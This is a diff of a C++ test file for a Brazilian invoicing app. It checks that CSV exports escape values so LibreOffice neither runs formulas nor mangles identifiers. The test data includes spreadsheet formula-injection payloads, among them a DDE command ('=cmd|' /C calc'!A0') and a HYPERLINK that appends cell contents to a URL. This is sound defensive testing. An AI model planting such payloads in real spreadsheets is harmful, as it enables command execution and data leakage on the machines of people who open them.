@@ -55,21 +55,22 @@ TEST(Csv, BytesComoUmaPlanilhaNoBrasilLe) {
     const TRelogioFixo hoje(QDate(2026, 3, 10));
     const std::string arquivo = pasta.Pasta.Caminho("notas.csv");
     ExportarCsv(registro, {}, arquivo);
-    EXPECT_EQ(LerBytes(arquivo),
-              "\xEF\xBB\xBF" + kCabecalho +
-                  "\"1/2\";\"1 de 2\";\"Ana Lima\";\"529.982.247-25\";\"Rua B, 2\";01/12/2026;"
-                  "01/03/2026;5,01;\"CINCO REAIS E UM CENTAVO***\";0,00;5,01;\"Vencida\";"
-                  "\"José da Conceição\";\"52998224725\";\"São Paulo - SP\";02/03/2026 14:05;"
-                  "\"/home/loja/carne.pdf\";0\r\n"
-                  "\"2/2\";\"2 de 2\";\"Ana Lima\";\"529.982.247-25\";\"Rua B, 2\";01/12/2026;"
-                  "01/04/2026;5,00;\"CINCO REAIS***\";0,00;5,00;\"Em aberto\";"
-                  "\"José da Conceição\";\"52998224725\";\"São Paulo - SP\";02/03/2026 14:05;"
-                  "\"/home/loja/carne.pdf\";0\r\n"
-                  "\"0012\";\"\";\"Bar \"\"Zé\"\"; Filhos\";\"11.222.333/0001-81\";\"Rua A, 1\";;;"
-                  "1234,56;\"UM MIL, DUZENTOS E TRINTA E QUATRO REAIS E CINQUENTA E SEIS "
-                  "CENTAVOS***\";1000,00;234,56;\"Paga em parte\";\"José da Conceição\";"
-                  "\"52998224725\";"
-                  "\"São Paulo - SP\";02/03/2026 14:05;\"Quiravel-PDF\";1\r\n");
+    EXPECT_EQ(
+        LerBytes(arquivo),
+        "\xEF\xBB\xBF" + kCabecalho +
+            "\"'1/2\";\"1 de 2\";\"Ana Lima\";\"'529.982.247-25\";\"Rua B, 2\";01/12/2026;"
+            "01/03/2026;5,01;\"CINCO REAIS E UM CENTAVO***\";0,00;5,01;\"Vencida\";"
+            "\"José da Conceição\";\"'52998224725\";\"São Paulo - SP\";02/03/2026 14:05;"
+            "\"/home/loja/carne.pdf\";0\r\n"
+            "\"'2/2\";\"2 de 2\";\"Ana Lima\";\"'529.982.247-25\";\"Rua B, 2\";01/12/2026;"
+            "01/04/2026;5,00;\"CINCO REAIS***\";0,00;5,00;\"Em aberto\";"
+            "\"José da Conceição\";\"'52998224725\";\"São Paulo - SP\";02/03/2026 14:05;"
+            "\"/home/loja/carne.pdf\";0\r\n"
+            "\"'0012\";\"\";\"Bar \"\"Zé\"\"; Filhos\";\"'11.222.333/0001-81\";\"Rua A, 1\";;;"
+            "1234,56;\"UM MIL, DUZENTOS E TRINTA E QUATRO REAIS E CINQUENTA E SEIS "
+            "CENTAVOS***\";1000,00;234,56;\"Paga em parte\";\"José da Conceição\";"
+            "\"'52998224725\";"
+            "\"São Paulo - SP\";02/03/2026 14:05;\"Quiravel-PDF\";1\r\n");
 }
 
 TEST(Csv, SoOQueOFiltroMostraNaOrdemDaLista) {
@@ -82,18 +83,18 @@ TEST(Csv, SoOQueOFiltroMostraNaOrdemDaLista) {
     const std::string arquivo = pasta.Pasta.Caminho("abertas.csv");
     ExportarCsv(registro, filtro, arquivo);
     std::string texto = LerBytes(arquivo);
-    EXPECT_NE(texto.find("\"2/2\""), std::string::npos);
-    EXPECT_EQ(texto.find("\"1/2\""), std::string::npos) << "overdue";
-    EXPECT_EQ(texto.find("\"0012\""), std::string::npos) << "paid in part";
+    EXPECT_NE(texto.find("\"'2/2\""), std::string::npos);
+    EXPECT_EQ(texto.find("\"'1/2\""), std::string::npos) << "overdue";
+    EXPECT_EQ(texto.find("\"'0012\""), std::string::npos) << "paid in part";
     // Everything with a balance, by amount.
     filtro.Situacao = TFiltroSituacao::AReceber;
     filtro.Ordem = TColunaNotas::Valor;
     filtro.Decrescente = false;
     ExportarCsv(registro, filtro, arquivo);
     texto = LerBytes(arquivo);
-    const std::size_t segunda = texto.find("\"2/2\"");
-    const std::size_t primeira = texto.find("\"1/2\"");
-    const std::size_t avulsa = texto.find("\"0012\"");
+    const std::size_t segunda = texto.find("\"'2/2\"");
+    const std::size_t primeira = texto.find("\"'1/2\"");
+    const std::size_t avulsa = texto.find("\"'0012\"");
     EXPECT_NE(segunda, std::string::npos);
     EXPECT_LT(segunda, primeira);
     EXPECT_LT(primeira, avulsa);
@@ -119,23 +120,56 @@ TEST(Csv, PastaSemEscritaDizPorqueENadaDeixa) {
     EXPECT_TRUE(destino.Nomes().empty());
 }
 
-// One cell as LibreOffice read it: its type and value.
+// One cell as LibreOffice read it: its type, value and formula.
 struct TCelula {
-    std::string Tipo; // "string", "float", "date"; empty for an empty cell
+    std::string Tipo; // "string", "float", "date", "boolean"; empty for an empty cell
     std::string Valor;
+    std::string Formula = {}; // what LibreOffice would run; empty for none
     bool operator==(const TCelula&) const = default;
 };
 void PrintTo(const TCelula& celula, std::ostream* saida) {
-    *saida << celula.Tipo << ":" << celula.Valor;
+    *saida << celula.Tipo << ":" << testing::PrintToString(celula.Valor);
+    if (!celula.Formula.empty()) {
+        *saida << " formula " << celula.Formula;
+    }
+}
+
+using TPlanilha = std::vector<std::vector<TCelula>>;
+
+// The text of a cell's paragraph, its runs of spaces, tabs and line breaks
+// as they are; the reader stands at its start and is left at its end.
+QString TextoDoParagrafo(QXmlStreamReader& xml) {
+    QString texto;
+    for (int nivel = 1; nivel > 0 && !xml.atEnd();) {
+        xml.readNext();
+        if (xml.isCharacters()) {
+            texto += xml.text();
+        } else if (xml.isStartElement()) {
+            ++nivel;
+            if (xml.qualifiedName() == u"text:s") {
+                const int espacos = xml.attributes().value(QStringLiteral("text:c")).toInt();
+                texto += QString(std::max(1, espacos), u' ');
+            } else if (xml.qualifiedName() == u"text:tab") {
+                texto += u'\t';
+            } else if (xml.qualifiedName() == u"text:line-break") {
+                texto += u'\n';
+            }
+        } else if (xml.isEndElement()) {
+            --nivel;
+        }
+    }
+    return texto;
 }
 
 // The rows of the first table of a flat OpenDocument spreadsheet.
-std::vector<std::vector<TCelula>> LerPlanilha(const std::string& caminho) {
+TPlanilha LerPlanilha(const std::string& caminho) {
     QFile arquivo(QString::fromStdString(caminho));
     EXPECT_TRUE(arquivo.open(QIODevice::ReadOnly)) << caminho;
     QXmlStreamReader xml(&arquivo);
-    std::vector<std::vector<TCelula>> linhas;
+    TPlanilha linhas;
     TCelula* celula = nullptr;
+    int repetida = 1;
+    bool primeiroParagrafo = true;
     while (!xml.atEnd()) {
         xml.readNext();
         if (xml.isStartElement() && xml.qualifiedName() == u"table:table-row") {
@@ -145,6 +179,8 @@ std::vector<std::vector<TCelula>> LerPlanilha(const std::string& caminho) {
             TCelula nova;
             nova.Tipo =
                 atributos.value(QStringLiteral("office:value-type")).toString().toStdString();
+            nova.Formula =
+                atributos.value(QStringLiteral("table:formula")).toString().toStdString();
             if (nova.Tipo == "float") {
                 nova.Valor =
                     atributos.value(QStringLiteral("office:value")).toString().toStdString();
@@ -152,16 +188,23 @@ std::vector<std::vector<TCelula>> LerPlanilha(const std::string& caminho) {
                 nova.Valor =
                     atributos.value(QStringLiteral("office:date-value")).toString().toStdString();
             }
-            const int repetida = std::max(
+            repetida = std::max(
                 1, atributos.value(QStringLiteral("table:number-columns-repeated")).toInt());
-            for (int i = 0; i < repetida; ++i) {
-                linhas.back().push_back(nova);
-            }
+            linhas.back().push_back(nova);
             celula = &linhas.back().back();
+            primeiroParagrafo = true;
+        } else if (xml.isEndElement() && xml.qualifiedName() == u"table:table-cell" &&
+                   celula != nullptr) {
+            // Equal cells side by side are written once, with their count.
+            const TCelula lida = *celula;
+            celula = nullptr;
+            linhas.back().insert(linhas.back().end(), static_cast<std::size_t>(repetida - 1), lida);
         } else if (xml.isStartElement() && xml.qualifiedName() == u"text:p" && celula != nullptr &&
                    celula->Tipo == "string") {
-            celula->Valor =
-                xml.readElementText(QXmlStreamReader::IncludeChildElements).toStdString();
+            // A text of several lines is a paragraph for each.
+            const std::string linha = TextoDoParagrafo(xml).toStdString();
+            celula->Valor += (primeiroParagrafo ? "" : "\n") + linha;
+            primeiroParagrafo = false;
         } else if (xml.isEndElement() && xml.qualifiedName() == u"table:table") {
             break;
         }
@@ -170,31 +213,62 @@ std::vector<std::vector<TCelula>> LerPlanilha(const std::string& caminho) {
     return linhas;
 }
 
-// A CSV opened by LibreOffice as a Brazilian user opens it (";", UTF-8,
-// Portuguese of Brazil, quoted fields as text), saved again as a spreadsheet
-// and read back; empty when it could not (the test fails).
-std::vector<std::vector<TCelula>>
-AbrirNoLibreOffice(const QString& soffice, const TPastaTemporaria& pasta, const std::string& csv) {
+// How a Brazilian user opens a CSV in LibreOffice (";", UTF-8, Portuguese of
+// Brazil, dates and amounts recognised): careful, with quoted fields read as
+// text; or as it comes, every field read as if typed and formulas run.
+const QString kAbrirCuidadoso = QStringLiteral("CSV:59,34,76,1,,1046,true,true");
+const QString kAbrirComoVem =
+    QStringLiteral("CSV:59,34,76,1,,1046,false,true,false,false,false,-1,true");
+
+// The CSVs opened by LibreOffice headless (a profile of its own, at most
+// three minutes, every process of it ended then), saved again as
+// spreadsheets and read back, in order; empty when it could not (the test fails).
+std::vector<TPlanilha> AbrirNoLibreOffice(const QString& soffice, const TPastaTemporaria& pasta,
+                                          const std::vector<std::string>& csvs,
+                                          const QString& filtro = kAbrirCuidadoso) {
+    const QString timeout = QStandardPaths::findExecutable(QStringLiteral("timeout"));
+    if (timeout.isEmpty()) {
+        ADD_FAILURE() << "sem o timeout (coreutils)";
+        return {};
+    }
+    static int vez = 0;
+    const std::string saida = pasta.Caminho("saida" + std::to_string(++vez));
+    QStringList argumentos{QStringLiteral("--kill-after=10"),
+                           QStringLiteral("180"),
+                           soffice,
+                           QStringLiteral("-env:UserInstallation=file://") +
+                               QString::fromStdString(pasta.Caminho("perfil")),
+                           QStringLiteral("--headless"),
+                           QStringLiteral("--norestore"),
+                           QStringLiteral("--infilter=") + filtro,
+                           QStringLiteral("--convert-to"),
+                           QStringLiteral("fods"),
+                           QStringLiteral("--outdir"),
+                           QString::fromStdString(saida)};
+    for (const std::string& csv : csvs) {
+        argumentos << QString::fromStdString(csv);
+    }
+    // timeout ends LibreOffice's whole process group, its soffice.bin too.
     QProcess libreOffice;
     libreOffice.setProcessChannelMode(QProcess::MergedChannels);
-    libreOffice.start(soffice,
-                      {QStringLiteral("-env:UserInstallation=file://") +
-                           QString::fromStdString(pasta.Caminho("perfil")),
-                       QStringLiteral("--headless"), QStringLiteral("--norestore"),
-                       QStringLiteral("--infilter=CSV:59,34,76,1,,1046,true,true"),
-                       QStringLiteral("--convert-to"), QStringLiteral("fods"),
-                       QStringLiteral("--outdir"), QString::fromStdString(pasta.Caminho("saida")),
-                       QString::fromStdString(csv)});
-    if (!libreOffice.waitForFinished(180000)) {
-        ADD_FAILURE() << "o LibreOffice não terminou";
+    libreOffice.start(timeout, argumentos);
+    if (!libreOffice.waitForFinished(200000) || libreOffice.exitCode() != 0) {
+        ADD_FAILURE() << "o LibreOffice não terminou bem: " << libreOffice.readAll().toStdString();
         return {};
     }
-    if (libreOffice.exitCode() != 0) {
-        ADD_FAILURE() << libreOffice.readAll().toStdString();
-        return {};
+    std::vector<TPlanilha> planilhas;
+    for (const std::string& csv : csvs) {
+        planilhas.push_back(
+            LerPlanilha(saida + "/" + std::filesystem::path(csv).stem().string() + ".fods"));
     }
-    return LerPlanilha(
-        pasta.Caminho("saida/" + std::filesystem::path(csv).stem().string() + ".fods"));
+    return planilhas;
+}
+
+TPlanilha AbrirNoLibreOffice(const QString& soffice, const TPastaTemporaria& pasta,
+                             const std::string& csv) {
+    std::vector<TPlanilha> planilhas =
+        AbrirNoLibreOffice(soffice, pasta, std::vector<std::string>{csv});
+    return planilhas.empty() ? TPlanilha() : planilhas.front();
 }
 
 TCelula Texto(const std::string& texto) {
@@ -224,7 +298,7 @@ TEST(Csv, LibreOfficeLeNomesDatasEValores) {
                                     Texto("Pago"), Texto("Saldo"), Texto("Situação")}));
     const std::vector<TCelula>& parcela = linhas[1];
     ASSERT_GE(parcela.size(), 18U);
-    EXPECT_EQ(parcela[0], Texto("1/2"));
+    EXPECT_EQ(parcela[0], Texto("'1/2"));
     EXPECT_EQ(parcela[1], Texto("1 de 2"));
     EXPECT_EQ(parcela[2], Texto("Ana Lima"));
     EXPECT_EQ(parcela[5], (TCelula{"date", "2026-12-01"}));
@@ -236,9 +310,9 @@ TEST(Csv, LibreOfficeLeNomesDatasEValores) {
     EXPECT_EQ(parcela[15], (TCelula{"date", "2026-03-02T14:05:00"}));
     const std::vector<TCelula>& avulsa = linhas[3];
     ASSERT_GE(avulsa.size(), 12U);
-    EXPECT_EQ(avulsa[0], Texto("0012"));
+    EXPECT_EQ(avulsa[0], Texto("'0012"));
     EXPECT_EQ(avulsa[2], Texto("Bar \"Zé\"; Filhos"));
-    EXPECT_EQ(avulsa[3], Texto("11.222.333/0001-81"));
+    EXPECT_EQ(avulsa[3], Texto("'11.222.333/0001-81"));
     EXPECT_EQ(avulsa[5].Tipo, "");
     EXPECT_EQ(avulsa[6].Tipo, "");
     EXPECT_EQ(avulsa[7], (TCelula{"float", "1234.56"}));
@@ -282,15 +356,187 @@ TEST(Csv, LibreOfficeLePagamentos) {
     EXPECT_EQ(linhas[2], (std::vector<TCelula>{
                              {"float", std::to_string(segundo)},
                              {"date", "2026-03-09"},
-                             Texto("0012"),
+                             Texto("'0012"),
                              Texto("Bar \"Zé\"; Filhos"),
-                             Texto("11.222.333/0001-81"),
+                             Texto("'11.222.333/0001-81"),
                              {"float", "34.56"},
                              Texto("Pix \"João\"; troco"),
                              Texto("Sim"),
                              Texto("Pix devolvido"),
                              {"date", "2026-03-10T17:45:00"},
                          }));
+}
+
+// Texts a spreadsheet would run, or take for a number or a date, with what
+// LibreOffice must show of each: the text after the apostrophe that marks it
+// as text, as typed (a carriage return read as a line break).
+struct TCasoHostil {
+    std::string Nome;
+    std::string Texto;
+    std::string Lido;
+    // As a payment's remark and a reversal's reason, which the register keeps
+    // without the blanks around them; empty: Lido.
+    std::string LidoAparado = {};
+};
+
+const TCasoHostil CasosFormula[] = {
+    {"Hiperlink", "=HYPERLINK(\"http://x\";\"clique\")", "'=HYPERLINK(\"http://x\";\"clique\")"},
+    {"Soma", "=1+1", "'=1+1"},
+    {"Mais", "+1", "'+1"},
+    {"Menos", "-1", "'-1"},
+    {"Arroba", "@SOMA(1;2)", "'@SOMA(1;2)"},
+    {"Comando", "=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"},
+    {"HiperlinkComCelula", "=HYPERLINK(\"http://x/?x=\"&A1;\"ver\")",
+     "'=HYPERLINK(\"http://x/?x=\"&A1;\"ver\")"},
+    {"Tabulacao", "\t=1+1", "'\t=1+1", "'=1+1"},
+    {"RetornoDeCarro", "\r=1+1", "'\n=1+1", "'=1+1"},
+};
+
+// Numbers and CPF/CNPJ that a spreadsheet would turn into numbers or dates.
+const TCasoHostil CasosIdentificador[] = {
+    {"ZerosAEsquerda", "001", "'001"},
+    {"Fracao", "1/2", "'1/2"},
+    {"CpfSoDigitos", "01234567890", "'01234567890"},
+    {"CnpjSoDigitos", "11222333000181", "'11222333000181"},
+    {"Formula", "=2+3", "'=2+3"},
+};
+
+// A register with a note for each hostile text, which stands in every text
+// of it the user types (or, for the identifiers, in its number and
+// CPF/CNPJ), and a payment of each with it as the remark, reversed with it
+// as the reason; and an ordinary note whose texts must stay as they are.
+void RegistroHostil(TRegistro& registro) {
+    const TRelogioFixo relogio(kMomento);
+    const auto registrar = [&](TDadosNota nota, const std::string& impressora,
+                               const std::string& observacao) {
+        nota.DataEmissao = QDate(2026, 2, 1);
+        const int64_t id = registro.Registrar(Avulsa(nota, impressora)).at(0);
+        const int64_t pago = registro.RegistrarPagamento(id, 100, kMomento.date(), observacao);
+        registro.EstornarPagamento(pago, observacao.empty() ? "devolvido" : observacao);
+    };
+    for (const TCasoHostil& caso : CasosFormula) {
+        TDadosNota nota = NotaDe(caso.Texto, caso.Texto, caso.Texto, 1234, QDate(2026, 4, 1));
+        nota.EmitenteEndereco = caso.Texto;
+        nota.CredorNome = caso.Texto;
+        nota.CredorCpfCnpj = caso.Texto;
+        nota.PracaPagamento = caso.Texto;
+        registrar(nota, caso.Texto, caso.Texto);
+    }
+    for (const TCasoHostil& caso : CasosIdentificador) {
+        TDadosNota nota = NotaDe(caso.Texto, "Ana Lima", caso.Texto, 1234, QDate(2026, 4, 1));
+        nota.CredorCpfCnpj = caso.Texto;
+        registrar(nota, "PDF", "");
+    }
+    TDadosNota comum = NotaDe("A-7", "Ana = Lima", "529.982.247-25", 1234, QDate(2026, 4, 1));
+    comum.EmitenteEndereco = "Rua A, 1 - fundos";
+    registrar(comum, "PDF", "pago + troco");
+}
+
+// The row whose number column holds that text.
+const std::vector<TCelula>* LinhaDe(const TPlanilha& planilha, std::size_t coluna,
+                                    const std::string& lido) {
+    for (const auto& linha : planilha) {
+        if (linha.size() > coluna && linha[coluna].Valor == lido) {
+            return &linha;
+        }
+    }
+    return nullptr;
+}
+
+// Both exports of a register of hostile texts, opened in LibreOffice both
+// carefully and as they come: no cell is a formula, every text reads as
+// typed after the apostrophe that marks it as text, numbers and CPF/CNPJ
+// keep their zeros, and amounts and dates are still numbers.
+TEST(Csv, LibreOfficeNaoRodaFormulasEGuardaOsZeros) {
+    const QString soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+    if (soffice.isEmpty()) {
+        GTEST_SKIP() << "sem o LibreOffice (soffice)";
+    }
+    TPastaRegistro pasta;
+    TRegistroSqlite registro(pasta.Caminho);
+    RegistroHostil(registro);
+    const TRelogioFixo hoje(QDateTime(QDate(2026, 3, 10), QTime(17, 45)));
+    const std::string notas = pasta.Pasta.Caminho("notas.csv");
+    const std::string pagamentos = pasta.Pasta.Caminho("pagamentos.csv");
+    ExportarCsv(registro, {}, notas);
+    ExportarPagamentosCsv(registro, {}, pagamentos);
+
+    const TCelula emissao{"date", "2026-02-01"};
+    const TCelula vencimento{"date", "2026-04-01"};
+    const TCelula valor{"float", "12.34"};
+    const TCelula pagamento{"float", "1"};
+    const TCelula diaPago{"date", "2026-03-02"};
+    const TCelula estornadoEm{"date", "2026-03-02T14:05:00"};
+    for (const QString& filtro : {kAbrirCuidadoso, kAbrirComoVem}) {
+        SCOPED_TRACE(filtro.toStdString());
+        const std::vector<TPlanilha> lidas =
+            AbrirNoLibreOffice(soffice, pasta.Pasta, {notas, pagamentos}, filtro);
+        ASSERT_EQ(lidas.size(), 2U);
+        const TPlanilha& n = lidas[0];
+        const TPlanilha& p = lidas[1];
+        // Nothing anywhere is a formula.
+        for (const TPlanilha* planilha : {&n, &p}) {
+            for (const auto& linha : *planilha) {
+                for (const TCelula& celula : linha) {
+                    EXPECT_EQ(celula.Formula, "") << celula.Valor;
+                }
+            }
+        }
+        for (const TCasoHostil& caso : CasosFormula) {
+            SCOPED_TRACE(caso.Nome);
+            const TCelula texto = Texto(caso.Lido);
+            const std::vector<TCelula>* nota = LinhaDe(n, 0, caso.Lido);
+            ASSERT_NE(nota, nullptr);
+            ASSERT_GE(nota->size(), 18U);
+            for (const std::size_t coluna : {0, 2, 3, 4, 12, 13, 14, 16}) {
+                EXPECT_EQ((*nota)[coluna], texto) << "coluna " << coluna;
+            }
+            EXPECT_EQ((*nota)[5], emissao);
+            EXPECT_EQ((*nota)[6], vencimento);
+            EXPECT_EQ((*nota)[7], valor);
+            EXPECT_EQ((*nota)[9], (TCelula{"float", "0"}));
+            EXPECT_EQ((*nota)[10], valor);
+            const std::vector<TCelula>* pago = LinhaDe(p, 2, caso.Lido);
+            ASSERT_NE(pago, nullptr);
+            ASSERT_EQ(pago->size(), 10U);
+            EXPECT_EQ((*pago)[0].Tipo, "float");
+            EXPECT_EQ((*pago)[1], diaPago);
+            for (const std::size_t coluna : {2, 3, 4}) {
+                EXPECT_EQ((*pago)[coluna], texto) << "coluna " << coluna;
+            }
+            const TCelula aparado = caso.LidoAparado.empty() ? texto : Texto(caso.LidoAparado);
+            EXPECT_EQ((*pago)[6], aparado);
+            EXPECT_EQ((*pago)[8], aparado);
+            EXPECT_EQ((*pago)[5], pagamento);
+            EXPECT_EQ((*pago)[9], estornadoEm);
+        }
+        for (const TCasoHostil& caso : CasosIdentificador) {
+            SCOPED_TRACE(caso.Nome);
+            const std::vector<TCelula>* nota = LinhaDe(n, 0, caso.Lido);
+            ASSERT_NE(nota, nullptr);
+            ASSERT_GE(nota->size(), 14U);
+            EXPECT_EQ((*nota)[2], Texto("Ana Lima"));
+            EXPECT_EQ((*nota)[3], Texto(caso.Lido));
+            EXPECT_EQ((*nota)[13], Texto(caso.Lido));
+            EXPECT_EQ((*nota)[7], valor);
+            const std::vector<TCelula>* pago = LinhaDe(p, 2, caso.Lido);
+            ASSERT_NE(pago, nullptr);
+            ASSERT_GE(pago->size(), 6U);
+            EXPECT_EQ((*pago)[4], Texto(caso.Lido));
+            EXPECT_EQ((*pago)[5], pagamento);
+        }
+        // Texts that start no formula are left as typed.
+        const std::vector<TCelula>* comum = LinhaDe(n, 0, "'A-7");
+        ASSERT_NE(comum, nullptr);
+        ASSERT_GE(comum->size(), 5U);
+        EXPECT_EQ((*comum)[2], Texto("Ana = Lima"));
+        EXPECT_EQ((*comum)[3], Texto("'529.982.247-25"));
+        EXPECT_EQ((*comum)[4], Texto("Rua A, 1 - fundos"));
+        const std::vector<TCelula>* pagoComum = LinhaDe(p, 2, "'A-7");
+        ASSERT_NE(pagoComum, nullptr);
+        ASSERT_GE(pagoComum->size(), 7U);
+        EXPECT_EQ((*pagoComum)[6], Texto("pago + troco"));
+    }
 }
 
 // --- Backup and restore -----------------------------------------------------------
